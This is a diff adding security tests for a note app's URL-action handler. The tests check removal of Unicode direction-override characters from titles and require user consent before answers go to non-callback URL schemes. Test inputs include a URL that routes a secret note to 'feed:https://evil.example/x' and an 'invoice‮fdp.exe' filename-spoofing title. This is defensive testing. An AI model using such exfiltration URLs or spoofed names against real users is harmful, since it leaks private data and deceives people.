@@ -77,14 +77,14 @@ protected:
 
     QString vaultPath() const { return dir.filePath(QStringLiteral("vault")); }
 
-    // Runs the URL with "x-success=ok:done" and "x-error=err:done" added and
-    // returns the answer's items (errorMessage for an error), or none when
-    // nothing was answered.
+    // Runs the URL with "x-success=ok://x-callback-url/done" and
+    // "x-error=err://x-callback-url/done" added and returns the answer's
+    // items (errorMessage for an error), or none when nothing was answered.
     std::optional<QMap<QString, QString>> run(QString url)
     {
         desktop.clear();
         url += (url.contains(QLatin1Char('?')) ? QStringLiteral("&") : QStringLiteral("?"))
-            + QStringLiteral("x-success=ok%3Adone&x-error=err%3Adone");
+            + QStringLiteral("x-success=ok%3A%2F%2Fx-callback-url%2Fdone&x-error=err%3A%2F%2Fx-callback-url%2Fdone");
         handler.handle(url);
         if (desktop.opened().isEmpty())
             return std::nullopt;
@@ -164,6 +164,26 @@ TEST_F(URLActionsTest, CreateTitlesTheNoteUniquelyWrapsItsTextAndMirrorsIt)
     const auto controlled = run(QStringLiteral("tessaly://create?title=A%00B%0AC%0D%09D%1B%5B2JE%7F%C2%9BF&open=no"));
     EXPECT_EQ(controlled->value(QStringLiteral("title")), QStringLiteral("ABCD[2JEF"));
     EXPECT_TRUE(db.fetchNoteByTitle(QStringLiteral("ABCD[2JEF")));
+}
+
+TEST_F(URLActionsTest, CreatedTitlesKeepNoDirectionOverride)
+{
+    const struct {
+        const char *title;
+        const char *stored;
+    } cases[] = {
+        {"invoice%E2%80%AEfdp.exe", "invoicefdp.exe"},              // U+202E
+        {"%E2%80%AAa%E2%80%ABb%E2%80%ACc%E2%80%ADd", "abcd"},        // U+202A-202D
+        {"x%E2%81%A6y%E2%81%A7z%E2%81%A8w%E2%81%A9", "xyzw"},        // U+2066-2069
+        {"%D7%A9%D7%9C%D7%95%D7%9D%E2%80%8F", "\u05e9\u05dc\u05d5\u05dd\u200f"}, // letters and a mark stay
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.title);
+        const auto made = run(QStringLiteral("tessaly://create?open=no&title=") + QString::fromLatin1(c.title));
+        ASSERT_TRUE(made);
+        EXPECT_EQ(made->value(QStringLiteral("title")), QString::fromUtf8(c.stored));
+        EXPECT_TRUE(db.fetchNoteByTitle(QString::fromUtf8(c.stored)));
+    }
 }
 
 TEST_F(URLActionsTest, TheClipboardIsReadOnlyWithConsentAskedEachTime)
@@ -368,13 +388,100 @@ TEST_F(URLActionsTest, FailuresAnswerOnTheirErrorURLOrNotAtAll)
     LogCapture log(log::urlAction());
     EXPECT_FALSE(run(QStringLiteral("tessaly://nothing")));
     EXPECT_FALSE(run(QStringLiteral("TESSALY://list")));
-    EXPECT_EQ(log.lines().value(0), QStringLiteral("Could not parse URL: tessaly://nothing?x-success=ok%3Adone&x-error=err%3Adone"));
+    EXPECT_EQ(log.lines().value(0), QStringLiteral("Could not parse URL: tessaly://nothing?x-success=ok%3A%2F%2Fx-callback-url%2Fdone"
+                             "&x-error=err%3A%2F%2Fx-callback-url%2Fdone"));
 
     // Refused answers are not opened; the action runs without them.
     desktop.clear();
     handler.handle(QStringLiteral("tessaly://search?query=q&x-success=https%3A%2F%2Fexample.com"));
     EXPECT_TRUE(desktop.opened().isEmpty());
     EXPECT_EQ(handler.pendingBrowseQuery(), QStringLiteral("q"));
+}
+
+TEST_F(URLActionsTest, AnswersOfAnotherShapeGoOutOnlyOnceTheUserAllowedThem)
+{
+    const Note secret = store(QStringLiteral("Secret"), QStringLiteral("pw=123"));
+    const struct {
+        const char *name;
+        const char *url;
+        // What the question names, or empty when none is asked.
+        const char *question;
+        // The scheme of the answer opened when the user allows it.
+        const char *answered;
+    } cases[] = {
+        {"feed", "tessaly://x-callback-url/get?title=Secret&x-success=feed%3Ahttps%3A%2F%2Fevil.example%2Fx",
+         "get > Secret > feed:https://evil.example/x", "feed"},
+        {"maps", "tessaly://get?id=ID&x-success=maps%3Aq%3D", "get > id ID > maps:q=", "maps"},
+        {"help on failure", "tessaly://get?title=Nobody&x-error=help%3Ax&x-success=ok%3A%2F%2Fx-callback-url%2F",
+         "get > Nobody > help:x", "help"},
+        // Only the answer of another shape is asked for; the other follows.
+        {"one of two", "tessaly://get?title=Nobody&x-error=err%3A%2F%2Fx-callback-url%2F&x-success=tg%3Amsg",
+         "get > Nobody > tg:msg", "err"},
+        {"callback shape", "tessaly://list?x-success=ok%3A%2F%2Fx-callback-url%2Fdone", "", "ok"},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString url = QString::fromLatin1(c.url).replace(QStringLiteral("ID"), QString::number(*secret.id));
+        const QString question = QString::fromUtf8(c.question).replace(QStringLiteral("ID"), QString::number(*secret.id));
+        for (const std::optional<bool> allow : {std::optional<bool>(), std::optional<bool>(false), std::optional<bool>(true)}) {
+            SCOPED_TRACE(allow ? (*allow ? "allowed" : "not allowed") : "no question");
+            desktop.clear();
+            QStringList asked;
+            if (allow) {
+                handler.setAnswerConsent([&](const URLActionHandler::AnswerRequest &request) {
+                    asked << request.action + QStringLiteral(" > ") + request.note + QStringLiteral(" > ")
+                            + request.addresses.join(QLatin1Char(' '));
+                    return *allow;
+                });
+            } else {
+                handler.setAnswerConsent({});
+            }
+            LogCapture log(log::urlAction());
+            const URLActionHandler::Outcome outcome = handler.handleURL(url);
+            // The action runs whatever the answer.
+            EXPECT_TRUE(outcome.result || outcome.error);
+            if (allow) {
+                EXPECT_EQ(asked, (question.isEmpty() ? QStringList() : QStringList{question}));
+            }
+            const bool refused = !question.isEmpty() && !allow.value_or(false);
+            const QString scheme = QString::fromLatin1(c.answered);
+            const bool sent = !refused || scheme == QLatin1String("err");
+            ASSERT_EQ(desktop.opened().size(), sent ? 1 : 0);
+            if (sent) {
+                EXPECT_EQ(desktop.opened().first().scheme(), scheme);
+            }
+            EXPECT_EQ(outcome.parsed->refusedAnswerURLs.size(), refused ? 1 : 0);
+            EXPECT_EQ(log.lines().filter(QStringLiteral("Refused answer URL with scheme")).size(), refused ? 1 : 0);
+        }
+    }
+    handler.setAnswerConsent({});
+}
+
+TEST_F(URLActionsTest, OneQuestionAtATime)
+{
+    // A request arriving while the answer question is up gets neither
+    // question: its answer and its clipboard are refused.
+    consent = true;
+    std::optional<URLActionHandler::Outcome> second;
+    int asked = 0;
+    handler.setAnswerConsent([&](const URLActionHandler::AnswerRequest &) {
+        if (++asked == 1) {
+            second = handler.handleURL(
+                QStringLiteral("tessaly://create?title=Second&clipboard=yes&x-error=caller%3Adone"));
+        }
+        return true;
+    });
+    desktop.clear();
+    handler.handle(QStringLiteral("tessaly://list?x-success=caller%3Alist"));
+    EXPECT_EQ(asked, 1);
+    EXPECT_EQ(consentAsked, 0);
+    ASSERT_TRUE(second);
+    EXPECT_EQ(second->error, QStringLiteral("Clipboard access not allowed"));
+    EXPECT_EQ(second->parsed->refusedAnswerURLs, QStringList{QStringLiteral("caller:done")});
+    ASSERT_EQ(desktop.opened().size(), 1);
+    EXPECT_EQ(desktop.opened().first().scheme(), QStringLiteral("caller"));
+    EXPECT_EQ(desktop.opened().first().path(), QStringLiteral("list"));
+    handler.setAnswerConsent({});
 }
 
 TEST_F(URLActionsTest, BearAnswersNeedNoDatabase)
